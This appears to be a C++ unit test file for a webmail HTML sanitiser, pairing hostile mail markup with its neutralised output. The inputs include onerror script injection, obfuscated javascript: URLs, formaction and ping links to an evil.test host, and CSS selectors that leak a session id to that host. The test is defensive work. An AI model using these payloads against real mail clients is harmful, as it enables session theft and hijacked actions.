// The display sanitiser against mail written to reach past it in a real
// browser: NOSCRIPT and NOEMBED read as markup as well as text, links that
// could reach back into the front end's window, form attributes that submit
// the front end's form elsewhere, style selectors that read attribute
// values, elements left open to take in the page after the mail, and the
// benign texts and links that only look like script URLs.
#include <gtest/gtest.h>

#include <cstdlib>
#include <string>

#include "tests/voruviriv/htmlsanitize.h"
#include "voruviriv/CMSioObjMail_html.h"

namespace {

using htmltest::Sanitize;

struct Case {
    const char* in;
    const char* out;   // null: unchanged
};

void ExpectAll(const Case* b, const Case* e, std::string (*step)(const std::string&) = Sanitize) {
    for (const Case* c = b; c != e; ++c) EXPECT_EQ(step(c->in), c->out ? c->out : c->in) << c->in;
}

#define REL " target=\"new\" rel=\"noopener noreferrer\""

// The content of NOSCRIPT and NOEMBED ends at the first end tag of the
// element (a reader with scripting on reads it as text) and is neutralised
// as markup (a reader with scripting off, or a re-parse, reads it so).
TEST(HtmlSanitizeHostile, NoscriptContentSafeAsTextAndAsMarkup) {
    const Case cases[] = {
        {"<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(1)>\"></textarea></noscript>",
         "<noscript><textarea></textarea><img src=x xxerror=alert(1)>\"></textarea></noscript>"},
        {"<noscript><title><img title=\"</title><img src=x onerror=alert(1)>\"></title></noscript>",
         "<noscript><title></title><img src=x xxerror=alert(1)>\"></title></noscript>"},
        {"<noscript><xmp><img title=\"</xmp><img src=x onerror=alert(1)>\"></xmp></noscript>",
         "<noscript><xmp></xmp><img src=x xxerror=alert(1)>\"></xmp></noscript>"},
        {"<noembed><style><img title=\"</style><img src=x onerror=alert(1)>\"></style></noembed>",
         "<noembed><style></style><img src=x xxerror=alert(1)>\"></style></noembed>"},
        {"<noscript><style>@import url(http://evil.test/ns.css);</style></noscript>",
         "<noscript><style>@xxxxxx url(http://evil.test/ns.css);</style></noscript>"},
        // the text reading ends inside the value: nothing of the cut tag stays
        {"<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
         "<noscript></noscript><img src=x xxerror=alert(1)>\"></noscript>"},
        // nested, the inner tags would end the outer text early
        {"<noscript><noscript><b>x</b></noscript>", "<noscript>          <b>x</b></noscript>"},
        // controls: what is closed stays as written
        {"<noscript><b>ok</b></noscript> after", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// A tag cut at a comment inside an element's text is closed where it is
// cut; it never becomes the end tag that the text was read as lacking, and
// what follows stays text of that element.
TEST(HtmlSanitizeHostile, NoEndTagMadeInsideAnElementsText) {
    const Case cases[] = {
        {"<textarea></textarea<!-- --></div><a href=x>y</a>",
         "<textarea>          <!-- --></div><a href=x>y</a></textarea>"},
        {"<title><e</title<!-- --></div>", "<title>         <!-- --></div></title>"},
        {"<noscript><e</noscript<!-- --></div>", "<noscript>                  </noscript>"},
        // outside any element's text the cut tag is closed as before
        {"<e</textarea<!-- -->x", "<e</textarea>x"},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// Every A and AREA tag, however its name is set off from its attributes,
// opens in the named window without a way back to the front end.
TEST(HtmlSanitizeHostile, LinksGetTargetAndRelWhateverTheirSpelling) {
    const Case cases[] = {
        {"<a href=\"http://example.com/\">x</a>", "<a" REL " href=\"http://example.com/\">x</a>"},
        {"<a\thref=\"http://e.test/\">x</a>", "<a" REL "\thref=\"http://e.test/\">x</a>"},
        {"<A\nHREF=http://e.test/>x</A>", "<A" REL "\nHREF=http://e.test/>x</A>"},
        {"<a/href=\"http://e.test/\">x</a>", "<a" REL "/href=\"http://e.test/\">x</a>"},
        {"<map><area href=\"http://e.test/\" shape=rect></map>",
         "<map><area" REL " href=\"http://e.test/\" shape=rect></map>"},
        {"<a href=\"x\" target=_top>x</a>", "<a" REL " href=\"x\" xxxxxx=_top>x</a>"},
        {"<a target=\"_parent\" rel=opener href=x>y</a>", "<a" REL " xxxxxx=\"_parent\" xxx=opener href=x>y</a>"},
        {"<a href=x target>y</a>", "<a" REL " href=x xxxxxx>y</a>"},
        {"<a href=x <!-- c -->y</a>", "<a" REL " href=x >y</a>"},
        // an '=' waiting for its value at the end cannot take ours in
        {"<a href=x title=>y</a>", "<a" REL " href=x title=>y</a>"},
        {"<abbr title=x>a</abbr><address>b</address>", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// Attributes that send a form (the front end's, around the mail) somewhere
// else or tie an element to it from outside lose their names, and so do
// those that send the page's address elsewhere.
TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
    const Case cases[] = {
        {"<button formaction=\"http://evil.test/steal\" formmethod=get>Go</button>",
         "<button type=\"button\" xxxxxxxxxx=\"http://evil.test/steal\" xxxxxxxxxx=get>Go</button>"},
        {"<input type=submit form=mainform formtarget=_top formenctype=text/plain formnovalidate>",
         "<input type=\"button\" xxxx=submit xxxx=mainform xxxxxxxxxx=_top xxxxxxxxxxx=text/plain xxxxxxxxxxxxxx>"},
        {"<input\nFormAction=//evil.test/ value=x>", "<input\nxxxxxxxxxx=//evil.test/ value=x>"},
        {"<input name=\"form\" formatted=1 value=\"formaction\">", "<input xxxx=\"form\" formatted=1 value=\"formaction\">"},
        // nor does a link or image send the page's address elsewhere
        {"<img src=x referrerpolicy=unsafe-url><a href=y ping=\"http://evil.test/p\">z</a>",
         "<img src=x xxxxxxxxxxxxxx=unsafe-url><a" REL " href=y xxxx=\"http://evil.test/p\">z</a>"},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// Selectors that match on the values of attributes that can hold a URL
// would let a style read the front end's URLs in the mail (the session id
// among them) character by character; without their '[' they leave their
// rule invalid.  attr() goes as well.
TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
    const Case cases[] = {
        {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
         "<style>#kvwmlmail imgxsrc^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>#kvwmlmail imgx src *= \"rssid=S\" ]{x:y}</style>"},
        {"<style>[src$=png],[background~=a],[href|=en],[poster=y]{}</style>",
         "<style>#kvwmlmail xsrc$=png],#kvwmlmail xbackground~=a],#kvwmlmail xhref|=en],#kvwmlmail xposter=y]{}</style>"},
        {"<style>img[src/**/^=x]{}</style>", "<style>#kvwmlmail imgxsrc/**/^=x]{}</style>"},
        {"<style>img\\5b src^=x]{}</style>", "<style>#kvwmlmail imgxxx src^=x]{}</style>"},
        {"<div style=\"color:red;[src^=x]{}\"></div>", "<div style=\"color:red;xsrc^=x]{}\"></div>"},
        // nor does attr() show a value as text (for a font per character)
        {"<style>td::after{content:attr(background)}</style>",
         "<style>#kvwmlmail td::after{content:xxxxxbackground)}</style>"},
        {"<p style=\"--x:A\\74tr(src url)\">", "<p style=\"--x:xxxxxxxsrc url)\">"},
        // selectors on the presence of an attribute stay
        {"<style>a[href]{color:red} td[align] {margin:0}</style>",
         "<style>#kvwmlmail a[href]{color:red} #kvwmlmail td[align] {margin:0}</style>"},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// What a mail leaves open is closed at its end, innermost first, so that
// nothing the page puts after the mail becomes part of it; PLAINTEXT, which
// no end tag closes, goes like the blocked elements.
TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
    const Case cases[] = {
        {"<textarea>left open", "<textarea>left open</textarea>"},
        {"<title>t", "<title>t</title>"},
        {"<xmp>x", "<xmp>x</xmp>"},
        {"<style>p{}", "<style>#kvwmlmail p{}</style>"},
        {"<noscript><b>x", "<noscript><b>x</b></noscript>"},
        {"<noembed>x", "<noembed>x</noembed>"},
        {"<style>p{}</style", "<style>#kvwmlmail p{}</style>"},
        {"<a href=x>link", "<a" REL " href=x>link</a>"},
        {"<a href=x><textarea>t", "<a" REL " href=x><textarea>t</textarea></a>"},
        {"<noscript><a href=x>in</noscript>", "<noscript><a" REL " href=x>in</a></noscript>"},
        {"<select><option>x", "<select><option>x</select>"},
        {"<template><p>x", "<template><p>x</template>"},
        // formatting elements come back after the block that holds the mail
        {"<font style=\"display:none\"><b>hidden<i>x</b>", "<font style=\"display:none\"><b>hidden<i>x</b></i></font>"},
        {"<plaintext>rest", "           rest"},
        {"<a href=x>1</a><a href=y>2", "<a" REL " href=x>1</a><a" REL " href=y>2</a>"},
        {"<a href=x>1<a href=y>2", "<a" REL " href=x>1<a" REL " href=y>2</a>"},
        {"<TEXTAREA >x</textarea ><select>y</SELECT>", nullptr},
        // a browser gives the attributes of a mail's HTML and BODY tags to
        // the page's own elements: none that hides the page stays
        {"<p>hi<body hidden>", "<p>hi<body xxxxxx>"},
        {"<html style=\"display:none\" inert><BODY\nSTYLE=visibility:hidden bgcolor=#fff>",
         "<html xxxxx=\"display:none\" xxxxx><BODY\nxxxxx=visibility:hidden bgcolor=#fff>"},
        {"<bodyx hidden><htmlx style=\"color:red\">", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// Inside a table's cell or caption, and inside a MARQUEE, a browser passes
// over the page's end tags for its own blocks, and the page's "</div>"
// ends the mail's innermost DIV: the page after the mail would land in the
// mail's (hidden) cell or block.  The tables and blocks a mail leaves open
// are closed at its end, and so is what a table kept from being closed.
TEST(HtmlSanitizeHostile, TablesAndBlocksLeftOpenClosedAtTheEnd) {
    const Case cases[] = {
        {"<table hidden><tr><td>x", "<table hidden><tr><td>x</table>"},
        {"<table><caption hidden>x", "<table><caption hidden>x</table>"},
        {"<table><tr><td><b>x", "<table><tr><td><b>x</b></table>"},
        {"<table><tr><td><table hidden><tr><td>x</table>", "<table><tr><td><table hidden><tr><td>x</table></table>"},
        // a table started outside any cell takes the place of the one before
        {"<table><table hidden><tr><td>x", "<table><table hidden><tr><td>x</table>"},
        {"<table><tr><td>1</td><table hidden><tr><td>x", "<table><tr><td>1</td><table hidden><tr><td>x</table>"},
        // an end tag inside a table does not reach what was opened before it
        {"<b hidden><table><tr><td></b>x", "<b hidden><table><tr><td></b>x</table></b>"},
        {"<b hidden><marquee></b>x", "<b hidden><marquee></b>x</marquee></b>"},
        {"<marquee style=\"display:none\">x", "<marquee style=\"display:none\">x</marquee>"},
        // ... nor does "</table>" inside a template
        {"<table><tr><td><template></table>x", "<table><tr><td><template></table>x</template></table>"},
        // a formatting element set aside by the table comes back after it
        {"<table><b hidden></table>x", "<table><b hidden></table>x</b>"},
        {"<noscript><table hidden><tr><td>x</noscript>", "<noscript><table hidden><tr><td>x</table></noscript>"},
        // the page's "</div>" would end the mail's innermost DIV, not its own
        {"<div hidden><div>x", "<div hidden><div>x</div></div>"},
        {"<center hidden><div>x", "<center hidden><div>x</div></center>"},
        {"<div hidden><b><ul><li>x</div>y", "<div hidden><b><ul><li>x</div>y</b>"},
        {"<div hidden><table><tr><td><div>x</td></tr></table>", "<div hidden><table><tr><td><div>x</td></tr></table></div>"},
        {"<div hidden><select><option></div>x", "<div hidden><select><option>      x</select></div>"},
        // closed, or never opened: nothing is added
        {"<table><tr><td>x</table></table>after", nullptr},
        {"</table><table><tr><td><table></table>x</td></tr></table>", nullptr},
        {"<table><template><table></template></table>", nullptr},
        {"<blockquote><div>a<div>b</blockquote><div>c</div>", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// Only an attribute whose value a browser reads as a script URL loses it;
// a text that merely holds the letters of one, and a link with a colon
// further on, stay as written.  The spellings a browser reads as a script
// URL all the same are still refused.
TEST(HtmlSanitizeHostile, ScriptUrlsReadAsABrowserReadsThem) {
    const Case cases[] = {
        {"<img alt=\"Join a vacation as scuba diver, relax in paradise at Bali: book now\" src=\"b.png\">", nullptr},
        {"<a href=\"http://example.com/join?area=varna&amp;sc=rip&amp;t=10:00\">x</a>",
         "<a" REL " href=\"http://example.com/join?area=varna&amp;sc=rip&amp;t=10:00\">x</a>"},
        {"<a href=\"https://example.com/?q=javascript:void\">x</a>",
         "<a" REL " href=\"https://example.com/?q=javascript:void\">x</a>"},
        {"<img src=\"a.png\" title=\"javascript: the good parts\">", nullptr},
        {"<a href=\"jav&#x41;ascript:go()\">", "<a" REL " href=\"jav&#x41;ascript:go()\"></a>"},
        {"<a href=\"javascript:go()\">x</a>", "<a" REL " href=\"xxxxxxxxxxxxxxx\">x</a>"},
        {"<a href=\"\x01 javascript:go()\">x</a>", "<a" REL " href=\"xxxxxxxxxxxxxxxxx\">x</a>"},
        {"<a href=\" &#x0B;java&#x0A;script&colon;go()\">x</a>",
         "<a" REL " href=\"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx\">x</a>"},
        {"<img src=`javascript:go()`>", "<img src=xxxxxxxxxxxxxxxxx>"},
        {"<img lowsrc=\"VBScript:go\">", "<img lowsrc=\"xxxxxxxxxxx\">"},
        {"<td background=\"da&#x0A;ta:text/html,x\">", "<td background=\"xxxxxxxxxxxxxxxxxxxxxx\">"},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

// The public link step: the tag's own target and rel give way to ours.
TEST(HtmlSanitizeHostile, LinkTargetStep) {
    const Case cases[] = {
        {"<a href=x>", "<a" REL " href=x>"},
        {"<a TARGET=_self href=x>", "<a" REL " xxxxxx=_self href=x>"},
        {"<a href=x", "<a" REL " href=x"},
    };
    ExpectAll(std::begin(cases), std::end(cases), [](const std::string& tag) {
        char* out = nullptr;
        EXPECT_EQ(html_add_link_target(tag.c_str(), &out), 0);
        std::string r = out ? out : "";
        std::free(out);
        return r;
    });
}

// The mail stands inside the front end's form: none of its controls may be
// one of that form's (its name would add a field such as "cmd" or "pg" to
// what the front end's own buttons send, a submit button would send it, a
// required field would hold it back), in either use.
TEST(HtmlSanitizeHostile, ControlsOfTheMailBelongToNoForm) {
    const Case cases[] = {
        {"<input type=\"hidden\" name=\"cmd\" value=\"maildelete\"><input type=hidden NAME=msgid value=*>",
         "<input type=\"hidden\" xxxx=\"cmd\" value=\"maildelete\"><input type=hidden xxxx=msgid value=*>"},
        {"<input type=radio name=pg value=mailsend checked>", "<input type=radio xxxx=pg value=mailsend checked>"},
        {"<input name=x required style=display:none>", "<input xxxx=x xxxxxxxx style=display:none>"},
        {"<input pattern=a minlength=3 maxlength=4 min=1 max=2 step=3>",
         "<input xxxxxxx=a xxxxxxxxx=3 xxxxxxxxx=4 xxx=1 xxx=2 xxxx=3>"},
        {"<select name=s required></select><textarea name=t maxlength=2></textarea>",
         "<select xxxx=s xxxxxxxx></select><textarea xxxx=t xxxxxxxxx=2></textarea>"},
        {"<output name=o form=f for=a></output><fieldset name=f></fieldset>",
         "<output xxxx=o xxxx=f xxx=a></output><fieldset xxxx=f></fieldset>"},
        // every button and every input that would send a form is a plain button
        {"<button name=cmd value=maildelete>x</button>", "<button type=\"button\" xxxx=cmd value=maildelete>x</button>"},
        {"<button type=submit>x</button><button type=BUTTON>y</button>",
         "<button type=\"button\" xxxx=submit>x</button><button type=\"button\" xxxx=BUTTON>y</button>"},
        {"<input type=image src=a.png><INPUT TYPE=Reset><input type=\"&#115;ubmit\" value=Go>",
         "<input type=\"button\" xxxx=image src=a.png><INPUT type=\"button\" xxxx=Reset>"
         "<input type=\"button\" xxxx=\"&#115;ubmit\" value=Go>"},
        // the type a browser takes is the first
        {"<input type=text type=submit>", nullptr},
        // a value its type finds wrong would hold the form back as well
        {"<input type=email value=x><input type=NUMBER value=1.5 type=text>",
         "<input xxxx=email value=x><input xxxx=NUMBER value=1.5 xxxx=text>"},
        // what is no control keeps its attributes
        {"<meter min=0 max=10 value=3></meter><progress max=5 value=2></progress>", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
    ExpectAll(std::begin(cases), std::end(cases), [](const std::string& html) {
        return htmltest::Sanitize(html, HtmlSanitizeUse::send);
    });
}

// A click on the mail acts on nothing else: no label presses another
// control, no button runs a command or opens a popover, nothing of the
// mail opens a layer above the page.  An end tag that closes nothing of the
// mail would close the container (or the page's element around it) and
// let the rest of the mail out; it goes.
TEST(HtmlSanitizeHostile, ClicksOnTheMailStayInTheMail) {
    const Case cases[] = {
        {"<label for=\"fe-delete\">x</label>", "<label xxx=\"fe-delete\">x</label>"},
        {"<button commandfor=d command=show-modal>x</button>",
         "<button type=\"button\" xxxxxxxxxx=d xxxxxxx=show-modal>x</button>"},
        {"<div popover>x</div><a popovertarget=p popovertargetaction=show interestfor=p>y</a>",
         "<div xxxxxxx>x</div><a" REL " xxxxxxxxxxxxx=p xxxxxxxxxxxxxxxxxxx=show xxxxxxxxxxx=p>y</a>"},
        {"<div>a</div></div><p>b", "<div>a</div>      <p>b"},
        {"</DIV ><button style=\"position:fixed\">x</button>",
         "       <button type=\"button\" style=\"xxxxxxxx:fixed\">x</button>"},
        {"<section><div>a</section></div>b", "<section><div>a</section>      b"},
        {"<table><tr><td></div>x</td></tr></table>", "<table><tr><td>      x</td></tr></table>"},
        {"<div><blockquote>a</blockquote></div>", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
    // the send form keeps what the user wrote
    EXPECT_EQ(htmltest::Sanitize("<div>a</div></div>", HtmlSanitizeUse::send), "<div>a</div></div>");
}

// On display no id or name of the mail answers for one of the page's (a
// "getElementById", a form's or the document's named element), and the
// mail's own fragment links and image maps follow its elements; sent, the
// user's ids and names stay as written.
TEST(HtmlSanitizeHostile, IdsAndNamesOfTheMailPrefixedOnDisplay) {
    const struct {
        const char* in;
        const char* display;
        const char* send;   // null: unchanged
    } cases[] = {
        {"<span id=\"fe-delete\">x</span><img name=mainform>", "<span id=\"kvwmlmail-fe-delete\">x</span><img name=kvwmlmail-mainform>",
         nullptr},
        {"<a href=\"#part2\">2</a><a name=\"part2\">here</a>",
         "<a" REL " href=\"#kvwmlmail-part2\">2</a><a" REL " name=\"kvwmlmail-part2\">here</a>",
         "<a" REL " href=\"#part2\">2</a><a" REL " name=\"part2\">here</a>"},
        {"<a href= &#35;a&amp;b>x</a>", "<a" REL " href= \"#kvwmlmail-a&amp;b\">x</a>", "<a" REL " href= &#35;a&amp;b>x</a>"},
        {"<img src=a.png usemap=#m><map name=m ID=m></map>",
         "<img src=a.png usemap=\"#kvwmlmail-m\"><map name=kvwmlmail-m ID=kvwmlmail-m></map>", nullptr},
        {"<a href=\"page.html#x\">x</a>", "<a" REL " href=\"page.html#x\">x</a>", "<a" REL " href=\"page.html#x\">x</a>"},
        // a control's name goes (above); a plug-in parameter's name is its own
        {"<input id=submit name=submit>", "<input id=kvwmlmail-submit xxxx=submit>", "<input id=submit xxxx=submit>"},
        {"<param name=movie value=a.swf>", nullptr, nullptr},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(Sanitize(c.in), c.display ? c.display : c.in) << c.in;
        EXPECT_EQ(htmltest::Sanitize(c.in, HtmlSanitizeUse::send), c.send ? c.send : c.in) << c.in;
    }
}

// The container holds the whole mail on display, and its style keeps what
// the mail paints (a fixed overlay too) inside it; a sent message has none.
TEST(HtmlSanitizeHostile, DisplayHoldsTheMailInItsContainer) {
    const std::string shown = htmltest::Sanitize("<p>x</p>", HtmlSanitizeUse::display);
    EXPECT_EQ(shown.rfind("<div id=\"kvwmlmail\" style=\"", 0), 0u) << shown;
    EXPECT_NE(shown.find("contain:layout paint"), std::string::npos) << shown;
    EXPECT_EQ(shown.substr(shown.size() - 14), "<p>x</p></div>");
    EXPECT_EQ(htmltest::Sanitize("<p>x</p>", HtmlSanitizeUse::send), "<p>x</p>");
}

// A plug-in's parameter value is a URL: a script URL there goes, in the
// one-tag step as well.
TEST(HtmlSanitizeHostile, PluginParameterValueReadAsUrl) {
    char tag[] = "<param name=\"src\" value=\"javascript:alert(1)\">";
    html_sanitize_tag(tag);
    EXPECT_STREQ(tag, "<param name=\"src\" value=\"xxxxxxxxxxxxxxxxxxx\">");
    const Case cases[] = {
        {"<object><param name=\"src\" value=\"javascript:alert(1)\"></object>",
         "        <param name=\"src\" value=\"xxxxxxxxxxxxxxxxxxx\">         "},
        {"<param name=movie value=\"&#106;avascript:x\">", "<param name=movie value=\"xxxxxxxxxxxxxxxxx\">"},
        // on a control the value is the text it shows
        {"<input value=\"javascript: the good parts\">", nullptr},
    };
    ExpectAll(std::begin(cases), std::end(cases));
}

} // namespace
